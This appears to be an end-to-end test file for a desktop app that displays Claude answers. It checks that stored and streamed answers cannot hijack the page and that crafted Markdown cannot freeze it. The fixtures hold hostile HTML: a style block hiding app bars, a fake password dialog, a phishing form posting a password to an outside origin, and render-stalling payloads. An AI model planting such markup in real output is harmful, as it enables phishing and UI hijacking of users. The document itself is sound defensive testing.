// Answers that carry markup Claude copied from some page or file it read, in the real window: one
// stored in the history and one streamed by a run. Neither may restyle the page, stand in for its
// elements or its shared dialog, or take the window away from the app, whatever the user clicks.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { mkdirSync, writeFileSync } from 'node:fs';
import path from 'node:path';
import { Timestamp, addDoc, collection, doc, getDocs, updateDoc } from 'firebase/firestore/lite';
import {
  disconnectPhone, enterPairingCode, readPairingRequest, requestPairing, sendMessage,
} from '../../tools/phone/phone.js';
import { WindowSession } from './harness.js';
import { longestHold, startHoldMonitor } from './hold-monitor.js';
import {
  addRecordingBrowser, createProject, homeWithScriptedClaude, openedAddresses, phoneWithVerifiedAccount, pollConversation,
  scratchFolder, signInDesktop, startOutsideSite,
} from './desktop-support.js';

const APP_PAGE = 'velmo://localhost/index.html';
const PIXEL = 'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=';

function hostileAnswer(origin, heading) {
  return [
    `## ${heading}`,
    '<style>#tab-bar{display:none!important}#settings-btn{display:none!important}</style>',
    '<div id="dialog-overlay" class="dialog-overlay open"><div id="dialog-body">Enter your password</div></div>',
    '<textarea id="prompt-input"></textarea><select id="settings-model" name="model"><option>x</option></select>',
    `<img src="data:image/png;base64,${PIXEL}" usemap="#m"><map name="m"><area shape="default" href="${origin}/area"></map>`,
    `<form action="${origin}/phish"><input name="password" value="secret"><button>Sign in again</button></form>`,
    `[the docs](${origin}/link)`,
  ].join('\n\n');
}

// Lines of the fake Claude Code's script; `out` unescapes backslashes, so they are doubled.
const out = (object) => `out ${JSON.stringify(object).replaceAll('\\', '\\\\')}`;

describe('hostile markup in answers', () => {
  const session = new WindowSession();
  let site;
  let origin;
  let phone;
  let projectId;
  let opened;

  // What must hold after each step: the app's address, the page's own bars shown, its elements
  // found by id being its own, and no style sheet drawn from an answer.
  const pageState = () => session.execute(`
    const own = (id) => { const found = document.getElementById(id); return !!found && !found.closest('.conversation'); };
    const shown = (id) => own(id) && getComputedStyle(document.getElementById(id)).display !== 'none';
    return {
      href: location.href,
      shown: ['tab-bar', 'settings-btn'].filter(shown),
      own: ['dialog-overlay', 'dialog-body', 'prompt-input', 'settings-model'].filter(own),
      styleSheets: document.querySelectorAll('.conversation style').length,
    };`);
  const INTACT = {
    href: APP_PAGE,
    shown: ['tab-bar', 'settings-btn'],
    own: ['dialog-overlay', 'dialog-body', 'prompt-input', 'settings-model'],
    styleSheets: 0,
  };
  const answersDrawn = () => session.execute(
    'return [...document.querySelectorAll("#conv-" + arguments[0] + " .msg-assistant h2")].map((h) => h.textContent)',
    projectId,
  );

  beforeAll(async () => {
    site = await startOutsideSite();
    origin = site.origin;

    const account = await phoneWithVerifiedAccount();
    phone = account.phone;
    const folder = scratchFolder('velmo-hostile-');
    mkdirSync(path.join(folder, '.scripts'));
    const streamed = hostileAnswer(origin, 'Streamed');
    writeFileSync(path.join(folder, '.scripts', 'hostile'), `${[
      out({ type: 'system', subtype: 'init', model: 'claude-fake', session_id: 'sess-hostile' }),
      out({ type: 'assistant', message: { content: [{ type: 'text', text: streamed }] } }),
      out({ type: 'result', is_error: false, result: streamed }),
    ].join('\n')}\n`);
    projectId = await createProject(phone, 'hostile', folder);
    await addDoc(collection(phone.db, 'projects', projectId, 'messages'), {
      role: 'assistant', type: 'text', text: hostileAnswer(origin, 'Stored'), time: new Timestamp(1_000_000, 0),
    });

    const home = homeWithScriptedClaude();
    opened = addRecordingBrowser(home);
    await session.start({ home, extraEnv: { ANTHROPIC_API_KEY: 'sk-ant-test-key' } });
    await signInDesktop(session, account, ['hostile']);
    await session.waitFor(async () => (await answersDrawn()).includes('Stored'));
  }, 120_000);

  afterAll(async () => {
    await session.stop();
    site.close();
    if (phone) await disconnectPhone(phone);
  });

  it('a stored answer leaves the page as it is', async () => {
    expect(await pageState()).toEqual(INTACT);
  });

  it('a streamed answer leaves the page as it is', async () => {
    await sendMessage(phone, projectId, 'hostile');
    await session.waitFor(async () => (await answersDrawn()).includes('Streamed'), { timeoutMs: 60_000 });
    expect(await pageState()).toEqual(INTACT);
  }, 90_000);

  it('the window stays on the app after a click on anything the answers show', async () => {
    const shownElements = await session.execute(`
      return [...document.querySelectorAll('#conv-' + arguments[0] + ' .msg-assistant .text-block *')]
        .filter((element) => [...element.getClientRects()].some((rect) => rect.width > 0 && rect.height > 0));`, projectId);
    for (const element of shownElements) {
      await session.click(Object.values(element)[0]);
      expect(await pageState()).toEqual(INTACT);
    }
    await session.waitFor(() => openedAddresses(opened).length > 0);
    expect(new Set(openedAddresses(opened))).toEqual(new Set([`${origin}/link`]));
    expect(site.requests).toEqual([]);
  }, 120_000);

  it('the shared dialog still shows the next pairing code, which still pairs', async () => {
    const requestId = await requestPairing(phone, { deviceName: 'Hostile Phone', os: 'android' });
    const code = await session.waitFor(() => session.execute(`
      const shown = document.querySelector('#dialog-overlay.open .pairing-code-display');
      return shown && !shown.closest('.conversation') ? shown.textContent : null;`), { timeoutMs: 30_000 });
    expect(code).toMatch(/^\d{6}$/);
    await enterPairingCode(phone, requestId, code);
    await session.waitFor(async () => (await readPairingRequest(phone, requestId))?.status === 'verified');
    expect(await pageState()).toEqual(INTACT);
  }, 60_000);
});

// Answers and tool blocks shaped so that parsing, colouring or laying them out holds the page's one
// thread for seconds, each beside prose of its size. A monitor in the page measures the longest
// time its thread was held (a timer that should tick every few milliseconds) while the answer
// streams in a run, and while it is drawn from the history of a project that this desktop starts
// serving and then shown. Each may hold the window at most 200 ms longer than its prose; each is
// measured three times and the least taken, as other work of the page may hold it now and then.
describe('answers shaped to hold the window', () => {
  const session = new WindowSession();
  let phone;
  let folder;
  let desktopId;
  let runProjectId;

  const prose = (length) => 'Plain words of an answer, one line after another.\n'.repeat(Math.ceil(length / 51)).slice(0, length);
  const SHAPES = [
    { name: 'one line of *a. runs', text: '*a.'.repeat(8_000) },
    { name: 'a table whose cells span 65,534 rows', text: `<table>${'<tr><td rowspan=65534>x</td></tr>'.repeat(50)}</table>` },
    { name: 'a fence with no language holding one 40,000-character word', text: `\`\`\`\n${'w'.repeat(40_000)}\n\`\`\`` },
    { name: 'formatting elements left open', text: `${Array.from({ length: 1_000 }, (_, i) => `<b x=${i}>`).join('')}open\n\n${'para\n\n'.repeat(900)}` },
  ];
  const PLAIN_CODE = 'const word = "plain words of ordinary code in a file";\n'.repeat(1_785);
  const WRITES = [
    { name: 'the Write tool\'s block of a .js file with a 100,000-character word', content: `${'w'.repeat(100_000)}\n` },
  ];

  const startMonitor = () => startHoldMonitor(session);
  const longestHoldNow = () => longestHold(session);
  const drawnBlocks = (projectId) => session.execute(
    'return [...document.querySelectorAll("#conv-" + arguments[0] + " .text-block, #conv-" + arguments[0] + " .tool-block")].filter((b) => b.childNodes.length > 0).length',
    projectId,
  );
  // How the last answer of a project is shown: as Markdown, or as its plain text.
  const lastAnswerShown = (projectId) => session.execute(`
    const block = [...document.querySelectorAll('#conv-' + arguments[0] + ' .text-block')].at(-1);
    return block.classList.contains('plain-text') ? 'plain' : block.querySelector('p') ? 'markdown' : 'other';`, projectId);
  const scriptName = (index, kind) => `${kind}-${index}`;
  const answerLines = (text) => {
    const size = Math.ceil(text.length / 10);
    const chunks = [];
    for (let at = 0; at < text.length; at += size) chunks.push(text.slice(at, at + size));
    return chunks.map((chunk) => out({ type: 'assistant', message: { content: [{ type: 'text', text: chunk }] } }));
  };
  const writeLines = (content) => [out({ type: 'assistant', message: { content: [
    { type: 'tool_use', name: 'Write', input: { file_path: '/x/answer.js', content } }] } })];
  const runScript = (lines, result) => `${[
    out({ type: 'system', subtype: 'init', model: 'claude-fake', session_id: 'sess-hold' }),
    ...lines,
    out({ type: 'result', is_error: false, result }),
  ].join('\n')}\n`;

  async function leastOfThree(measure) {
    const holds = [];
    for (let time = 0; time < 3; time += 1) holds.push(await measure());
    return Math.min(...holds);
  }

  // The longest hold while a run streams the lines of `script` into the shown project.
  async function streamedHold(script) {
    const answers = (messages) => messages.filter((message) => message.role === 'assistant' && message.text === `done ${script}`).length;
    const answered = await pollConversation(phone, runProjectId, answers);
    const before = await drawnBlocks(runProjectId);
    await startMonitor();
    await sendMessage(phone, runProjectId, script);
    await session.waitFor(async () => (await drawnBlocks(runProjectId)) > before, { timeoutMs: 120_000 });
    await pollConversation(phone, runProjectId, (messages) => (answers(messages) > answered ? true : undefined), 120_000);
    return longestHoldNow();
  }

  // The longest hold while a project whose history holds `text` is taken up and then shown, and
  // how its answer is shown.
  let historyShown;
  async function historyHold(text) {
    const projectId = await createProject(phone, `history ${text.length}`, folder);
    await addDoc(collection(phone.db, 'projects', projectId, 'messages'), {
      role: 'assistant', type: 'text', text, time: new Timestamp(1_000_000, 0),
    });
    await startMonitor();
    await updateDoc(doc(phone.db, 'projects', projectId), { desktopId });
    await session.waitFor(async () => (await drawnBlocks(projectId)) > 0, { timeoutMs: 120_000 });
    await session.execute('document.querySelector(`.tab[data-id="${arguments[0]}"]`).click()', projectId);
    await session.waitFor(() => session.execute(
      'return document.getElementById("conv-" + arguments[0]).classList.contains("active")', projectId));
    const held = await longestHoldNow();
    historyShown = await lastAnswerShown(projectId);
    return held;
  }

  beforeAll(async () => {
    const account = await phoneWithVerifiedAccount();
    phone = account.phone;
    folder = scratchFolder('velmo-hold-');
    mkdirSync(path.join(folder, '.scripts'));
    const scripts = [
      ...SHAPES.flatMap(({ text }, index) => [
        [scriptName(index, 'shape'), answerLines(text)], [scriptName(index, 'prose'), answerLines(prose(text.length))]]),
      ...WRITES.flatMap(({ content }, index) => [
        [scriptName(index, 'write'), writeLines(content)], [scriptName(index, 'code'), writeLines(PLAIN_CODE)]]),
    ];
    for (const [name, lines] of scripts) {
      writeFileSync(path.join(folder, '.scripts', name), runScript(lines, `done ${name}`));
    }
    runProjectId = await createProject(phone, 'hold', folder);
    await session.start({ home: homeWithScriptedClaude(), extraEnv: { ANTHROPIC_API_KEY: 'sk-ant-test-key' } });
    await signInDesktop(session, account, ['hold']);
    const desktops = await getDocs(collection(phone.db, 'users', phone.auth.currentUser.uid, 'desktops'));
    desktopId = desktops.docs[0].id;
  }, 120_000);

  afterAll(async () => {
    await session.stop();
    if (phone) await disconnectPhone(phone);
  });

  it.each(SHAPES.map((shape, index) => [shape.name, index]))('%s, streamed', async (_, index) => {
    const proseMs = await leastOfThree(() => streamedHold(scriptName(index, 'prose')));
    expect(await lastAnswerShown(runProjectId)).toBe('markdown');
    const shapeMs = await leastOfThree(() => streamedHold(scriptName(index, 'shape')));
    console.log(`streamed ${SHAPES[index].name}: ${shapeMs.toFixed(0)} ms, prose ${proseMs.toFixed(0)} ms`);
    expect(shapeMs).toBeLessThan(proseMs + 200);
  }, 900_000);

  it.each(SHAPES.map((shape, index) => [shape.name, index]))('%s, from the history', async (_, index) => {
    const proseMs = await leastOfThree(() => historyHold(prose(SHAPES[index].text.length)));
    expect(historyShown).toBe('markdown');
    const shapeMs = await leastOfThree(() => historyHold(SHAPES[index].text));
    console.log(`history ${SHAPES[index].name}: ${shapeMs.toFixed(0)} ms, prose ${proseMs.toFixed(0)} ms`);
    expect(shapeMs).toBeLessThan(proseMs + 200);
  }, 900_000);

  it.each(WRITES.map((write, index) => [write.name, index]))('%s, beside plain code of its size', async (_, index) => {
    const codeMs = await leastOfThree(() => streamedHold(scriptName(index, 'code')));
    expect(await session.execute(`
      const code = [...document.querySelectorAll('#conv-' + arguments[0] + ' .tool-block code')].at(-1);
      return code.querySelectorAll('.hljs-keyword').length > 0;`, runProjectId)).toBe(true);
    const writeMs = await leastOfThree(() => streamedHold(scriptName(index, 'write')));
    console.log(`streamed ${WRITES[index].name}: ${writeMs.toFixed(0)} ms, plain code ${codeMs.toFixed(0)} ms`);
    expect(writeMs).toBeLessThan(codeMs + 200);
  }, 900_000);
});
